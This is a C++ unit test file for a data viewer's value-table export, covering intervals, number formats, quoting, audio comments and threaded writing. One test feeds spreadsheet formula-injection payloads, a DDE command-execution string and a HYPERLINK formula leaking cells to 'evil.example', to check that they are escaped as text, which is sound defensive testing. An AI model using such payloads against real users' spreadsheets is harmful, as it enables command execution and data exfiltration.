#include "core/ops/valuetable.h"
#include "core/base/parallelblocks.h"

#include "core/io/wavefile.h"
#include "core/model/datetime.h"
#include "tests/common/testutil.h"
#include "core/text/messages.h"

#include <gtest/gtest.h>

using namespace kav;

namespace {

TDateTime Base() {
    DateTimeParts p;
    p.year = 2012, p.month = 10, p.day = 17, p.hour = 11, p.minute = 40, p.second = 14;
    return EncodeDateTime(p);
}

// `samples` samples one second apart; one channel per name, all shown; the view over everything.
void Fill(TRecording& rec, TViewState& view, int samples, std::initializer_list<const char*> names, char code = 'B') {
    rec.ClearRecording();
    view.ForgetRecording();
    rec.TimeAxis.resize(std::size_t(samples));
    for (int i = 0; i < samples; ++i) rec.TimeAxis[std::size_t(i)] = Base() + i / 86400.0;
    int k = 0;
    for (const char* name : names) {
        auto ch = std::make_unique<TKanal>(QString::fromUtf8(name), code);
        ch->SetSampleCount(samples);
        for (int i = 0; i < samples; ++i) ch->WriteSamples().Values()[std::size_t(i)] = float(i % 100) + float(k);
        view.ChannelShown[std::size_t(k++)] = true;
        rec.Channels.push_back(std::move(ch));
    }
    rec.Comments = {{QString(), 0}};  // the viewer's unused first entry
    view.ViewFrom = 0;
    view.ViewTo = samples - 1;
}

void Comment(TRecording& rec, const char* text, int sample) { rec.Comments.Add(QString::fromUtf8(text), sample); }

// Fixes the decimal point, since the default settings write a decimal comma. The field separator
// stays at its default, a tab, and the interval at its default start of 3 s before the event.
TValueTableSettings Plain(TValueKind kind = TValueKind::Maximum) {
    TValueTableSettings s;
    s.Kind = kind;
    s.DecimalSeparator = u'.';
    return s;
}

}  // namespace

TEST(ValueTable, IntervalAroundAComment) {
    TRecording rec;
    TViewState view;
    Fill(rec, view, 2000, {"X"});
    Comment(rec, "Cat 1000", 1000);
    TValueTable t = BuildTable(rec, view, Plain());
    ASSERT_EQ(t.Events.size(), 1u);
    EXPECT_EQ(t.Events[0].FirstSample, 997) << "3 s before the comment";
    EXPECT_EQ(t.Events[0].LastSample, 1000) << "the sample nearest to 0.1 s before it";
    EXPECT_EQ(t.Events[0].RowText, QStringLiteral("Cat 1000"));

    // The current value needs no duration: one sample.
    t = BuildTable(rec, view, Plain(TValueKind::Current));
    EXPECT_EQ(t.Events[0].FirstSample, 997);
    EXPECT_EQ(t.Events[0].LastSample, 997);

    // A window reaching out of the view ends at the view's edge, never outside the samples.
    view.ViewFrom = 999;
    t = BuildTable(rec, view, Plain());
    EXPECT_EQ(t.Events[0].FirstSample, 999);
    EXPECT_EQ(t.Events[0].LastSample, 1000);
    TValueTableSettings late = Plain();
    late.Delay = 100;
    view.ViewFrom = 0;
    view.ViewTo = 1010;
    t = BuildTable(rec, view, late);
    EXPECT_EQ(t.Events[0].FirstSample, 1010);
    EXPECT_EQ(t.Events[0].LastSample, 1010);
}

TEST(ValueTable, NearestSampleInViewPrefersTheEarlierOfTwo) {
    TRecording rec;
    TViewState view;
    Fill(rec, view, 10, {"X"});
    for (int i = 0; i < 10; ++i) rec.TimeAxis[std::size_t(i)] = 100 + i;  // exact halves
    view.ViewFrom = 2;
    view.ViewTo = 7;
    EXPECT_EQ(NearestSampleInView(rec, view, 104.5), 4);
    EXPECT_EQ(NearestSampleInView(rec, view, 104.6), 5);
    EXPECT_EQ(NearestSampleInView(rec, view, 0), 2);
    EXPECT_EQ(NearestSampleInView(rec, view, 1000), 7);
    rec.ClearRecording();
    EXPECT_EQ(NearestSampleInView(rec, view, Base()), -1);
}

// Maximum and minimum compare absolute values but return the signed sample: of 3, -7 and 5 the
// maximum is -7 and the minimum 3. The average is the ordinary signed one, (3 - 7 + 5) / 3, and
// the current value is the first sample of the interval.
TEST(ValueTable, ValueKindsKeepTheSign) {
    TKanal ch(QStringLiteral("X"), 'B');
    ch.SetSampleCount(3);
    ch.WriteSamples().Values() = {3.0f, -7.0f, 5.0f};
    const struct {
        TValueKind kind;
        double value;
        const char* text;
    } cases[] = {
        {TValueKind::Maximum, -7, "-7.00000"},
        {TValueKind::Minimum, 3, "3.000"},
        {TValueKind::Average, 1.0 / 3, "0.3333"},
        {TValueKind::Current, 3, "3.000"},
    };
    for (const auto& c : cases) {
        const double v = EvaluateInterval(ch, 0, 2, c.kind);
        EXPECT_DOUBLE_EQ(v, c.value) << int(c.kind);
        EXPECT_EQ(FormatTableValue(v, u'.'), QLatin1String(c.text)) << int(c.kind);
    }
    // Ties go to the later sample.
    ch.WriteSamples().Values() = {-4.0f, 4.0f, 1.0f, -1.0f};
    EXPECT_EQ(EvaluateInterval(ch, 0, 3, TValueKind::Maximum), 4);
    EXPECT_EQ(EvaluateInterval(ch, 0, 3, TValueKind::Minimum), -1);
    EXPECT_EQ(EvaluateInterval(ch, 1, 1, TValueKind::Average), 4) << "one sample: its value";
}

TEST(ValueTable, NumberFormatByMagnitude) {
    const struct {
        double v;
        const char* point;
        const char* comma;
    } cases[] = {
        {0.05, "0.05000", "0,05000"},
        {0.5, "0.5000", "0,5000"},
        {5, "5.000", "5,000"},
        {50, "50.00", "50,00"},
        {500, "500.0", "500,0"},
        {-2, "-2.00000", "-2,00000"},
        {123456.78, "123456.8", "123456,8"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(FormatTableValue(c.v, u'.'), QLatin1String(c.point));
        EXPECT_EQ(FormatTableValue(c.v, u','), QLatin1String(c.comma));
    }
}

TEST(ValueTable, HeaderRowsAndQuoting) {
    TRecording rec;
    TViewState view;
    Fill(rec, view, 200, {"X", "Y"});
    rec.Channels[0]->WriteSamples().Values().assign(200, 12.3f);
    rec.Channels[1]->WriteSamples().Values().assign(200, 0.045f);
    Comment(rec, "Cliving room", 100);
    TValueTableSettings s;
    s.Kind = TValueKind::Current;
    const QString date = DefaultDateTimeText(rec.TimeAxis[97]);

    // Tab and decimal comma: the header's first item and the date-time are quoted.
    TValueTable t = BuildTable(rec, view, s);
    ASSERT_EQ(t.Lines.size(), 2);
    EXPECT_EQ(t.Lines[0], QStringLiteral("\"Datum Uhrzeit\"\tX\tY"));
    EXPECT_EQ(t.Lines[1], u'"' + date + QStringLiteral("\"\t12,30\t0,04500\t\"Cliving room\""));
    EXPECT_EQ(t.Text(), t.Lines.join(u'\n') + u'\n');

    // Comma as both separators: every value with decimals is quoted.
    s.FieldSeparator = u',';
    t = BuildTable(rec, view, s);
    EXPECT_EQ(t.Lines[0], QStringLiteral("\"Datum Uhrzeit\",X,Y"));
    EXPECT_EQ(t.Lines[1], u'"' + date + QStringLiteral("\",\"12,30\",\"0,04500\",\"Cliving room\""));

    // Quotes inside an item are doubled; semicolon separator.
    rec.Comments.SetText(rec.Comments.size() - 1, QStringLiteral("Csay \"hi\";x"));
    s.FieldSeparator = u';';
    s.DecimalSeparator = u'.';
    t = BuildTable(rec, view, s);
    EXPECT_TRUE(t.Lines[1].endsWith(QStringLiteral(";12.30;0.04500;\"Csay \"\"hi\"\";x\"")));

    EXPECT_EQ(JoinTableLine({QString()}, u';'), QStringLiteral("\"\""));
    EXPECT_EQ(JoinTableLine({QStringLiteral("a"), QString()}, u';'), QStringLiteral("a;"));
}

TEST(ValueTable, NoEventsNoChannelsDeletedComments) {
    TRecording rec;
    TViewState view;
    Fill(rec, view, 100, {"X"});
    TValueTable t = BuildTable(rec, view, Plain());
    EXPECT_EQ(t.Lines, QStringList{QStringLiteral("\"Datum Uhrzeit\"\tX")});
    EXPECT_EQ(t.Caption, Msg(MsgId::Values));
    EXPECT_FALSE(t.MultiPointOffered);

    Comment(rec, "", 50);  // a deleted entry
    Comment(rec, "Cone", 60);
    view.ChannelShown[0] = false;
    t = BuildTable(rec, view, Plain());
    ASSERT_EQ(t.Lines.size(), 2) << "the viewer's first entry and deleted ones are no events";
    EXPECT_EQ(t.Lines[0], QStringLiteral("\"Datum Uhrzeit\""));
    EXPECT_EQ(t.Lines[1], u'"' + DefaultDateTimeText(rec.TimeAxis[57]) + QStringLiteral("\"\tCone"));
    EXPECT_EQ(t.Caption, Msg(MsgId::Values)) << "one row";

    TValueTableSettings none = Plain();
    none.Source = TEventSource::None;
    EXPECT_TRUE(BuildTable(rec, view, none).Lines.isEmpty());

    rec.ClearRecording();
    t = BuildTable(rec, view, Plain());
    EXPECT_EQ(t.Lines, QStringList{QStringLiteral("\"Datum Uhrzeit\"")}) << "no samples: the header only";
}

TEST(ValueTable, RowsFollowTheView) {
    TRecording rec;
    TViewState view;
    Fill(rec, view, 1000, {"X"});
    for (int s : {100, 300, 500, 700}) Comment(rec, "Cp", s);
    EXPECT_EQ(BuildTable(rec, view, Plain()).Events.size(), 4u);
    view.ViewFrom = 200;
    view.ViewTo = 600;
    const TValueTable t = BuildTable(rec, view, Plain());
    ASSERT_EQ(t.Events.size(), 2u);
    EXPECT_EQ(t.Events[0].LastSample, 300);
    EXPECT_EQ(t.Caption, QStringLiteral("2 ") + Msg(MsgId::Values));
}

TEST(ValueTable, MultiPointOfferedForFourSixOrNineRows) {
    for (int rows = 3; rows <= 10; ++rows) {
        TRecording rec;
        TViewState view;
        Fill(rec, view, 1200, {"X", "E"});
        rec.Channels[1]->SetUnitCode('E');
        for (int r = 0; r < rows; ++r) Comment(rec, "Cp", 100 + 100 * r);
        const TValueTable t = BuildTable(rec, view, Plain(TValueKind::Current));
        const bool offered = rows == 4 || rows == 6 || rows == 9;
        EXPECT_EQ(t.MultiPointOffered, offered) << rows;
        const std::vector<TTablePointSet> sets = TablePointSets(rec, t);
        if (!offered) {
            EXPECT_TRUE(sets.empty()) << rows;
            continue;
        }
        ASSERT_EQ(sets.size(), 2u);
        EXPECT_EQ(sets[0].Name, QStringLiteral("X"));
        EXPECT_EQ(sets[0].UnitCode, 'B');
        EXPECT_EQ(sets[0].Limits, (std::array<double, 3>{20, 100, 500}));
        EXPECT_EQ(sets[1].UnitCode, 'E');
        ASSERT_EQ(sets[1].Values.size(), std::size_t(rows));
        // the current value 3 s before each comment: (sample % 100) + channel index
        EXPECT_EQ(sets[1].Values[0], 97 + 1);
        EXPECT_EQ(sets[0].Values[std::size_t(rows - 1)], 97);
    }
}

TEST(ValueTable, AudioCommentsAsEvents) {
    TRecording rec;
    TViewState view;
    Fill(rec, view, 600, {"X"});
    Comment(rec, "Cone", 10);
    auto w = ReadWaveFile(kavtest::DataPath(QStringLiteral("io/0003.WAV")), rec.TimeAxis[300]);
    ASSERT_GT(w->EndTime, w->StartTime);
    w->EndTime = rec.TimeAxis[310];
    rec.AudioComments.push_back(std::move(w));
    EXPECT_EQ(ChooseEventSource(rec, view), TEventSource::Comment) << "a tie keeps the comments";
    auto w2 = ReadWaveFile(kavtest::DataPath(QStringLiteral("io/0003.WAV")), rec.TimeAxis[400]);
    w2->EndTime = rec.TimeAxis[420];
    rec.AudioComments.push_back(std::move(w2));
    EXPECT_EQ(ChooseEventSource(rec, view), TEventSource::AudioBegin);

    TValueTableSettings s = Plain(TValueKind::Current);
    s.Delay = 0;
    const struct {
        TEventSource source;
        int first;
    } cases[] = {{TEventSource::AudioBegin, 300}, {TEventSource::AudioMiddle, 305}, {TEventSource::AudioEnd, 310}};
    for (const auto& c : cases) {
        s.Source = c.source;
        const TValueTable t = BuildTable(rec, view, s);
        ASSERT_EQ(t.Events.size(), 2u);
        EXPECT_EQ(t.Events[0].FirstSample, c.first);
        EXPECT_EQ(t.Events[0].RowText, QStringLiteral("0003.WAV")) << "the file name without its directory";
    }
    // An audio comment overlapping the view's start counts; one ending before it does not.
    view.ViewFrom = 305;
    EXPECT_EQ(BuildTable(rec, view, s).Events.size(), 2u);
    view.ViewFrom = 311;
    EXPECT_EQ(BuildTable(rec, view, s).Events.size(), 1u);
}

// A channel name or comment that a spreadsheet would run as a formula stays text when the table
// is pasted; negative values stay numbers.
TEST(ValueTable, FormulasInNamesAndCommentsStayText) {
    TRecording rec;
    TViewState view;
    Fill(rec, view, 10, {"=cmd|' /C calc'!A0"});
    rec.Channels[0]->WriteSamples().Values().assign(10, -2.0f);
    Comment(rec, "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")", 5);
    const TValueTable t = BuildTable(rec, view, Plain(TValueKind::Current));
    ASSERT_EQ(t.Lines.size(), 2);
    EXPECT_EQ(t.Lines[0], QStringLiteral("\"Datum Uhrzeit\"\t\"'=cmd|' /C calc'!A0\""));
    EXPECT_TRUE(
        t.Lines[1].endsWith(QStringLiteral("\t-2.00000\t\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"")))
        << t.Lines[1].toStdString();
    EXPECT_EQ(t.Events[0].RowText, QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"));
}

// Comments written later about an earlier place (or moved there) are listed at their time; the
// hand-over to the multi-point evaluation takes the same order.
TEST(ValueTable, EventsInTimeOrderNotCreationOrder) {
    TRecording rec;
    TViewState view;
    Fill(rec, view, 1200, {"X"});
    Comment(rec, "Cthird", 700);
    Comment(rec, "Cfirst", 100);
    Comment(rec, "Cfourth", 900);
    Comment(rec, "Csecond", 400);
    Comment(rec, "Csame place, later", 400);
    EXPECT_EQ(CommentsByTime(rec, view), (std::vector<int>{2, 4, 5, 1, 3}));
    const TValueTable t = BuildTable(rec, view, Plain(TValueKind::Current));
    ASSERT_EQ(t.Events.size(), 5u);
    const char* texts[] = {"Cfirst", "Csecond", "Csame place, later", "Cthird", "Cfourth"};
    for (std::size_t j = 0; j < 5; ++j) EXPECT_EQ(t.Events[j].RowText, QLatin1String(texts[j])) << j;
    EXPECT_TRUE(t.Lines[1].endsWith(QStringLiteral("Cfirst")));

    rec.Comments.SetText(rec.Comments.size() - 1, {});  // four rows: offered to the multi-point evaluation, by time
    const TValueTable four = BuildTable(rec, view, Plain(TValueKind::Current));
    const std::vector<TTablePointSet> sets = TablePointSets(rec, four);
    ASSERT_EQ(sets.size(), 1u);
    EXPECT_EQ(sets[0].Values, (std::vector<double>{97, 97, 97, 97}));
    // Values that tell the rows apart: sample % 100 three seconds before 100, 400, 700, 900.
    rec.Channels[0]->WriteSamples().Values()[97] = 1, rec.Channels[0]->WriteSamples().Values()[397] = 2,
    rec.Channels[0]->WriteSamples().Values()[697] = 3, rec.Channels[0]->WriteSamples().Values()[897] = 4;
    EXPECT_EQ(TablePointSets(rec, BuildTable(rec, view, Plain(TValueKind::Current)))[0].Values,
              (std::vector<double>{1, 2, 3, 4}));

    // Audio comments likewise by their time.
    TRecording audio;
    TViewState audioView;
    Fill(audio, audioView, 600, {"X"});
    for (int at : {400, 300}) {
        auto w = ReadWaveFile(kavtest::DataPath(QStringLiteral("io/0003.WAV")), audio.TimeAxis[std::size_t(at)]);
        w->EndTime = audio.TimeAxis[std::size_t(at + 10)];
        audio.AudioComments.push_back(std::move(w));
    }
    TValueTableSettings s = Plain(TValueKind::Current);
    s.Source = TEventSource::AudioBegin;
    s.Delay = 0;
    const TValueTable a = BuildTable(audio, audioView, s);
    ASSERT_EQ(a.Events.size(), 2u);
    EXPECT_EQ(a.Events[0].FirstSample, 300);
    EXPECT_EQ(a.Events[1].FirstSample, 400);
}

// The table written while it is made (in blocks on several threads) has the lines of the table
// built whole, for many rows and for the multi-point sizes, whose values it keeps.
TEST(ValueTable, WrittenTableHasTheBuiltTablesLines) {
    for (const int rows : {4, 9, 10000}) {
        TRecording rec;
        TViewState view;
        Fill(rec, view, 3 * rows + 10, {"X", "=Y"});
        for (int j = 0; j < rows; ++j)
            Comment(rec,
                    j % 3 ? "CMesspunkt \"K\xc3\xbc"
                            "che\""
                          : "C=SUM(A1)",
                    3 * j + 5);
        for (const int threads : {1, 4}) {
            SetThreadBudget(threads);
            TValueTableSettings s = Plain(TValueKind::Average);
            s.FieldSeparator = u';';
            const TValueTable built = BuildTable(rec, view, s);
            QByteArray written;
            const TValueTable streamed = WriteTable(
                rec, view, s, [&written](const char* data, std::size_t size) { written.append(data, qsizetype(size)); });
            EXPECT_EQ(QString::fromUtf8(written), built.Text()) << rows;
            EXPECT_EQ(streamed.Rows, rows);
            EXPECT_EQ(streamed.Caption, built.Caption);
            EXPECT_EQ(streamed.MultiPointOffered, built.MultiPointOffered);
            if (built.MultiPointOffered) {
                EXPECT_EQ(streamed.RowValues, built.RowValues);
                ASSERT_EQ(streamed.Events.size(), built.Events.size());
                EXPECT_EQ(streamed.Events.back().LastSample, built.Events.back().LastSample);
            } else {
                EXPECT_TRUE(streamed.RowValues.empty() && streamed.Events.empty());
            }
        }
        SetThreadBudget(0);
    }
}
